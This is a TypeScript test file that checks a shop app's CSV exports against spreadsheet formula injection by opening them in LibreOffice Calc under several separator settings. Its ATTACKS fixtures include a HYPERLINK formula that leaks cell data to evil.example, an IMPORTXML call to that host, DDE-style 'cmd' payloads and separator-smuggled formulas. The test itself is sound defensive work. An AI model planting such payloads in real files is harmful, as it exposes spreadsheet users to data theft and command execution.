import { spawnSync } from "node:child_process";
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { EXPORT_TYPES, type ExportType } from "@/lib/rules/export";
import { api, createOwner } from "../helpers/app";
import { seedBills, seedCustomers, seedItems, seedLedger } from "../helpers/seed";

/** A cell as the spreadsheet read it: its type, its value, the text it shows, and its formula if any. */
type Cell = { type: string; value: string | null; text: string; formula: string | null };

const ATTACKS = {
  link: '=HYPERLINK("http://evil.example/?leak="&A1,"देखो")',
  fetch: '=IMPORTXML("http://evil.example","//a")',
  at: "@SUM(1+1)",
  plus: "+cmd|' /C calc'!A0",
  minus: "-2+3+cmd|' /C calc'!A0",
  tab: "\t=1+1",
  // Where a spreadsheet that splits on ";" or tab starts a cell of its own.
  semicolon: 'आटा;=HYPERLINK("http://evil.example/?leak=";"देखो");किलो',
  innerTab: "चीनी\t=1+1\tकिलो",
  lineBreak: "पहली पंक्ति\r\n=1+1;दूसरी",
};

/**
 * LibreOffice Calc's CSV filter, by the separators it splits on: the file's comma; ";" or tab alone, as in
 * locales whose list separator they are; and all three at once, as its import dialog offers.
 */
const READINGS = { comma: "44", semicolon: "59", tab: "9", all: "44/59/9" } as const;
type Reading = keyof typeof READINGS;

/**
 * The order matters. Space and tab elements become characters before the remaining tags are
 * dropped, and entities are decoded after that, so a decoded angle bracket is not taken for a tag.
 * The ampersand comes last, or an escaped entity would be decoded twice.
 */
function decode(xml: string): string {
  return xml
    .replace(/<text:s text:c="(\d+)"\/>/g, (_, count) => " ".repeat(Number(count)))
    .replace(/<text:s\/>/g, " ")
    .replace(/<text:tab\/>/g, "\t")
    .replace(/<[^>]+>/g, "")
    .replace(/&quot;/g, '"')
    .replace(/&apos;/g, "'")
    .replace(/&lt;/g, "<")
    .replace(/&gt;/g, ">")
    .replace(/&amp;/g, "&");
}

/**
 * Null means the attribute is absent, while an empty one gives an empty string. The equals sign
 * and quote in the pattern keep office:value from matching office:value-type.
 */
function attribute(attributes: string, name: string): string | null {
  const match = new RegExp(`${name}="([^"]*)"`).exec(attributes);
  return match ? decode(match[1]) : null;
}

/** The rows of a flat OpenDocument spreadsheet, each a list of its cells. */
function readRows(fods: string): Cell[][] {
  return [...fods.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, row]) =>
    [...row.matchAll(/<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
      ([, attributes, content = ""]) => {
        const cell: Cell = {
          type: attribute(attributes, "office:value-type") ?? "empty",
          value:
            attribute(attributes, "office:value") ??
            attribute(attributes, "office:date-value") ??
            attribute(attributes, "office:string-value"),
          text: [...content.matchAll(/<text:p>([\s\S]*?)<\/text:p>/g)].map(([, p]) => decode(p)).join("\n"),
          formula: attribute(attributes, "table:formula"),
        };
        return Array<Cell>(Number(attribute(attributes, "table:number-columns-repeated") ?? 1)).fill(cell);
      },
    ),
  );
}

/** The rows below the header row, each row's cells by the header row's names. */
function byHeader([header, ...body]: Cell[][]): Record<string, Cell>[] {
  return body.map((cells) => Object.fromEntries(header.map((name, index) => [name.text, cells[index]])));
}

const readings = {} as Record<Reading, Record<ExportType, Cell[][]>>;
/**
 * Empty until beforeAll has run, so it can be read inside a test body but not while the tests are
 * being collected.
 */
const sheets = {} as Record<ExportType, Record<string, Cell>[]>;
const seeded = { createdAt: "" };
/**
 * Stays empty if beforeAll fails before the folder exists, and afterAll then has nothing to
 * delete.
 */
let folder = "";

beforeAll(async () => {
  const owner = await createOwner();
  await seedItems(owner, [
    {
      name: ATTACKS.link,
      hindiName: ATTACKS.at,
      category: ATTACKS.semicolon,
      brand: ATTACKS.plus,
      unit: ATTACKS.innerTab,
      mrp: 40.5,
      stock: -2,
      barcode: "8901234567890",
      hsn: ATTACKS.minus,
      expiry: "2027-03-31",
    },
  ]);
  const [customer] = await seedCustomers(owner, [
    { name: ATTACKS.fetch, phone: "98765-43210", address: ATTACKS.tab, udhar: 1250.75 },
    { name: "सीता", phone: "+91 98765 43210", address: ATTACKS.lineBreak, udhar: -3.5 },
    { name: "गीता", phone: "9876543210" },
  ]);
  seeded.createdAt = customer.createdAt!;
  const [bill] = await seedBills(owner, [
    {
      billNo: "BILL-1766000000000",
      customerName: ATTACKS.link,
      customerPhone: "-98765 43210",
      subtotal: 100.5,
      discount: 0,
      total: 100.5,
      paid: 50.25,
      paymentMode: "cash",
      lines: [{ itemName: ATTACKS.at, qty: 1.5, mrp: 67, amount: 100.5, gst: 5 }],
    },
    {
      billNo: "BILL-1766000000001",
      customerName: ATTACKS.semicolon,
      customerPhone: ATTACKS.innerTab,
      subtotal: 10,
      total: 10,
      paid: 10,
      paymentMode: "upi",
    },
  ]);
  await seedLedger(owner, [
    { customerId: customer.id, billId: bill.id, type: "debit", amount: 50.25, note: ATTACKS.link },
    { customerId: customer.id, type: "credit", amount: 5, note: ATTACKS.lineBreak },
  ]);

  folder = mkdtempSync(join(tmpdir(), "shop-export-"));
  const files = await Promise.all(
    EXPORT_TYPES.map(async (type) => {
      const response = await api(`/api/export?type=${type}`, { owner });
      expect(response.status).toBe(200);
      const file = join(folder, `${type}.csv`);
      writeFileSync(file, new Uint8Array(await response.arrayBuffer()));
      return file;
    }),
  );
  // One run of the spreadsheet program per reading, for all five files, with a profile of its own.
  for (const [reading, separators] of Object.entries(READINGS) as [Reading, string][]) {
    const outdir = join(folder, reading);
    const converted = spawnSync(
      "soffice",
      [
        `-env:UserInstallation=${pathToFileURL(join(folder, "profile")).href}`,
        "--headless",
        `--infilter=CSV:${separators},34,76,1`,
        "--convert-to",
        "fods",
        "--outdir",
        outdir,
        ...files,
      ],
      { encoding: "utf8", timeout: 90_000 },
    );
    if (converted.error || converted.status !== 0) {
      throw new Error(
        `LibreOffice Calc could not convert the exports (apt-get install -y libreoffice-calc-nogui): ${converted.error ?? converted.stderr}`,
      );
    }
    readings[reading] = Object.fromEntries(
      EXPORT_TYPES.map((type) => [type, readRows(readFileSync(join(outdir, `${type}.fods`), "utf8"))]),
    ) as Record<ExportType, Cell[][]>;
  }
  for (const type of EXPORT_TYPES) sheets[type] = byHeader(readings.comma[type]);
}, 240_000);

afterAll(() => {
  if (folder) rmSync(folder, { recursive: true, force: true });
});

/** A stored text as the spreadsheet shows it: as stored, after the apostrophe that keeps it from running. */
const shown = (text: string) => `'${text}`;

describe("the exports opened in a spreadsheet program", () => {
  it.each(
    (Object.keys(READINGS) as Reading[]).flatMap((reading) => EXPORT_TYPES.map((type) => [type, reading])),
  )("%s, split on the %s separator: no cell is a formula", (type, reading) => {
    const cells = readings[reading as Reading][type as ExportType].flat();
    expect(cells.length).toBeGreaterThan(0);
    expect(cells.filter((cell) => cell.formula !== null)).toEqual([]);
  });

  it.each(EXPORT_TYPES)(
    "%s: split on commas, semicolons and tabs at once, reads one cell per value",
    (type) => {
      expect(readings.all[type]).toEqual(readings.comma[type]);
    },
  );

  it("shows a text that holds a separator as stored, with an apostrophe before each piece that would run", () => {
    const semicolon = `आटा;'=HYPERLINK("http://evil.example/?leak=";"देखो");किलो`;
    const innerTab = "चीनी\t'=1+1\tकिलो";
    const [item] = sheets.items;
    expect([item["कैटेगरी"].text, item.Unit.text]).toEqual([semicolon, innerTab]);
    expect([sheets.bills[1]["ग्राहक"].text, sheets.bills[1].Phone.text]).toEqual([semicolon, innerTab]);
    expect(sheets.customers[1]["पता"].text).toBe("पहली पंक्ति\n'=1+1;दूसरी");
    expect(sheets.udhar[1]["नोट"].text).toBe("पहली पंक्ति\n'=1+1;दूसरी");
  });

  it("reads the customers' phones, balances and dates as before", () => {
    const rows = sheets.customers;
    expect(rows.map((row) => [row.Phone.type, row.Phone.text])).toEqual([
      ["string", "98765-43210"],
      ["string", "+91 98765 43210"],
      ["float", "9876543210"],
    ]);
    expect(rows.map((row) => [row["उधार"].type, row["उधार"].value])).toEqual([
      ["float", "1250.75"],
      ["float", "-3.5"],
      ["float", "0"],
    ]);
    expect(rows[0]["जुड़े"]).toMatchObject({ type: "date", value: seeded.createdAt.replace(" ", "T") });
    expect(rows.map((row) => row["नाम"])).toMatchObject([
      { type: "string", text: shown(ATTACKS.fetch) },
      { type: "string", text: "सीता" },
      { type: "string", text: "गीता" },
    ]);
    expect(rows[0]["पता"]).toMatchObject({ type: "string", text: "'\t'=1+1" });
  });

  it("reads the items' prices, stock and dates as before", () => {
    const [item] = sheets.items;
    expect([item.MRP.type, item.MRP.value, item["स्टॉक"].value]).toEqual(["float", "40.5", "-2"]);
    // Thirteen digits fit exactly in a floating point number, so the barcode loses none of them.
    expect(item.Barcode).toMatchObject({ type: "float", value: "8901234567890" });
    expect(item.Expiry).toMatchObject({ type: "date", value: "2027-03-31" });
    expect(
      [item["नाम"], item["हिंदी नाम"], item.Brand, item.HSN].map((cell) => [cell.type, cell.text]),
    ).toEqual([ATTACKS.link, ATTACKS.at, ATTACKS.plus, ATTACKS.minus].map((text) => ["string", shown(text)]));
  });

  it("reads the bills' amounts, balances, phones and dates as before", () => {
    for (const [type, total] of [
      ["bills", "कुल"],
      ["bills-detailed", "बिल कुल"],
    ] as const) {
      const [bill] = sheets[type];
      // The balance is not seeded but derived: 100.5 total less 50.25 paid leaves 50.25.
      expect([bill[total], bill["भुगतान"], bill["बकाया"]].map((cell) => [cell.type, cell.value])).toEqual([
        ["float", "100.5"],
        ["float", "50.25"],
        ["float", "50.25"],
      ]);
      // This phone starts with a minus and still shows no apostrophe, unlike the free texts, which
      // are expected with one.
      expect(bill.Phone).toMatchObject({ type: "string", text: "-98765 43210" });
      expect(bill["तारीख"].type).toBe("date");
      expect(bill["ग्राहक"]).toMatchObject({ type: "string", text: shown(ATTACKS.link) });
    }
    expect(sheets["bills-detailed"][0]["रकम"]).toMatchObject({ type: "float", value: "100.5" });
    expect(sheets.udhar[0]["रकम"]).toMatchObject({ type: "float", value: "50.25" });
    expect(sheets["bills-detailed"][0]["सामान"]).toMatchObject({ type: "string", text: shown(ATTACKS.at) });
    expect(sheets.udhar[0]["नोट"]).toMatchObject({ type: "string", text: shown(ATTACKS.link) });
  });
});
